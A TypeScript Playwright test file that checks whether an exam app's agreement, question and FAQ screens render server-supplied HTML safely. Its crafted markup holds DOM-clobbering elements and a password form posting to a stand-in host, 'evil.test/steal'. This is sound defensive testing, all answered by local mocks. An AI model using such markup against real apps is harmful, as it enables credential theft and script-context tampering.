/*
 * Feeds one piece of crafted markup through three service endpoints and checks that the screens
 * show its text and picture while its form, its named elements and its link have no effect on the
 * app. Each test first calls serveElsewhere, which answers both foreign hosts locally and empties
 * leftFor, and hands the markup over with app.fault before it opens the screen. expectContained
 * then makes the shared checks on the locator it is given, and ends by tapping the link and
 * reading leftFor.
 */
import type { Locator } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { useApp } from './harness'

/**
 * Both hosts are under the reserved .test domain, so they answer only through the routes that
 * serveElsewhere sets up.
 */
const ELSEWHERE = 'https://pictures.elsewhere.test/'
const EVIL = 'https://evil.test/'
/**
 * expectContained expects a natural width of 16 from this picture, so a replacement of another
 * width must change that check too.
 */
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAIAAACQkWg2AAAAFklEQVR4nGP8z0AaYBzVMKphVAO1NAAAJiIBEEMaL4YAAAAASUVORK5CYII=',
  'base64',
)

/** HTML that tries to reach outside its view: named elements, a form, a link away, a picture from elsewhere. */
const crafted = (label: string) =>
  `<p id="android" name="android"><strong>${label}</strong></p>` +
  `<p><img id="wxPay" name="wxPay" src="${ELSEWHERE}${label}.png" alt="图"></p>` +
  `<form action="${EVIL}steal" method="post" name="cookie"><input type="password" name="pw" placeholder="密码"><button type="submit">提交</button></form>` +
  `<p><a href="${EVIL}" target="_self"><em>${label}外链</em></a></p>`

describe('service HTML in its view', () => {
  const app = useApp()
  let leftFor: string[] = []

  async function serveElsewhere(): Promise<void> {
    leftFor = []
    await app.page.route(`${ELSEWHERE}**`, (route) => route.fulfill({ contentType: 'image/png', body: PNG }))
    // A request here is answered rather than aborted, so a link that did navigate would both
    // change the page's address and leave its URL in leftFor.
    await app.page.route(`${EVIL}**`, (route) => {
      leftFor.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' })
    })
  }

  /** What a person sees in the view, and that the app stayed whole around it. */
  async function expectContained(view: Locator, label: string): Promise<void> {
    await expect.poll(() => view.locator('strong', { hasText: label }).isVisible()).toBe(true)
    // Browsers expose elements by id or name on window, and a form by its name on document. Had
    // the markup landed there as written, android and wxPay would read 'object' and
    // document.cookie would be the form instead of a string.
    const globals = await app.page.evaluate(() => {
      const w = window as unknown as Record<string, unknown>
      return [typeof w.android, typeof w.wxPay, typeof document.cookie, document.forms.length, document.getElementById('android')]
    })
    expect(globals).toEqual(['undefined', 'undefined', 'string', 0, null])
    expect(await view.locator('form, input, button, select, textarea').count()).toBe(0)
    expect(await view.getByText('提交').isVisible()).toBe(true)

    const picture = view.locator(`img[src="${ELSEWHERE}${label}.png"]`)
    // The poll gets false while the picture loads, 0 if loading failed and 16 once the routed PNG
    // is in.
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(16)

    const address = app.page.url()
    await view.getByText(`${label}外链`).tap()
    // A navigation that must not happen gives nothing to wait for, so the test allows it half a
    // second to show up.
    await app.page.waitForTimeout(500)
    expect(app.page.url()).toBe(address)
    expect(leftFor).toEqual([])
    expect(await view.getByText(`${label}外链`).isVisible()).toBe(true)
  }

  it('keeps an agreement text in its view', async () => {
    await serveElsewhere()
    await app.fault({ path: '/api/helper', code: 200, data: { content: crafted('协议') } })
    await app.open('/#/pages/mine/UserProtocol?id=1')
    const view = app.page.locator('[data-route="pages-mine-UserProtocol"]')
    await expectContained(view, '协议')
    expect(await app.page.title()).toBe('用户协议')
  })

  it('keeps the wording and the skill of a question in their view', async () => {
    await serveElsewhere()
    // title and answer_tip carry the crafted markup under different labels, so each
    // expectContained call finds its own text. explain carries a bold tag that must appear
    // literally.
    const entry = {
      id: 1,
      title_id: 1,
      is_collect: 2,
      title: {
        type: 3,
        type_text: '单选题',
        title: crafted('题目'),
        images: '',
        option1: [
          { desc: 'A', text: '停车让行' },
          { desc: 'B', text: '加速通过' },
        ],
        answer: ['A'],
        answer_tip: crafted('技巧'),
        video_tip: '',
        explain: '<b>试题详解</b>',
        voice_tip: '',
      },
    }
    // a member sees the skill in study mode
    await app.signInAs(5)
    await app.fault({ path: '/api/index/WrongList', code: 200, data: [entry] })
    await app.open(`/#/pages/mine/serviceList/ExamPage?title=${encodeURIComponent('错题记录')}`)
    const view = app.page.locator('[data-route="pages-mine-serviceList-ExamPage"]')
    // The check counts every form control inside its locator, so it gets the question alone and
    // not the whole screen.
    await expectContained(view.locator('.question'), '题目')
    await view.getByText('背题模式').tap()
    await expectContained(view.locator('[data-box="skill"]'), '技巧')
    // the explanation is plain text
    expect(await view.locator('[data-box="explain"]').textContent()).toContain('<b>试题详解</b>')
  })

  it('keeps a common question\'s answer in its view', async () => {
    await serveElsewhere()
    await app.signInAs(1)
    await app.fault({ path: '/api/user/UsualProblem', code: 200, data: [{ id: 9, title: '外链能打开吗？', content: crafted('解答'), updated_at: '' }] })
    await app.open('/#/pages/mine/serviceList/NormalQuestion')
    await app.page.getByText('外链能打开吗？').tap()
    const view = app.page.locator('[data-route="pages-mine-serviceList-AnswerPage"]')
    await expectContained(view.locator('.answer-page__content'), '解答')
    await app.page.waitForTimeout(300)
    await app.screenshot('service-html-answer')
  })
})
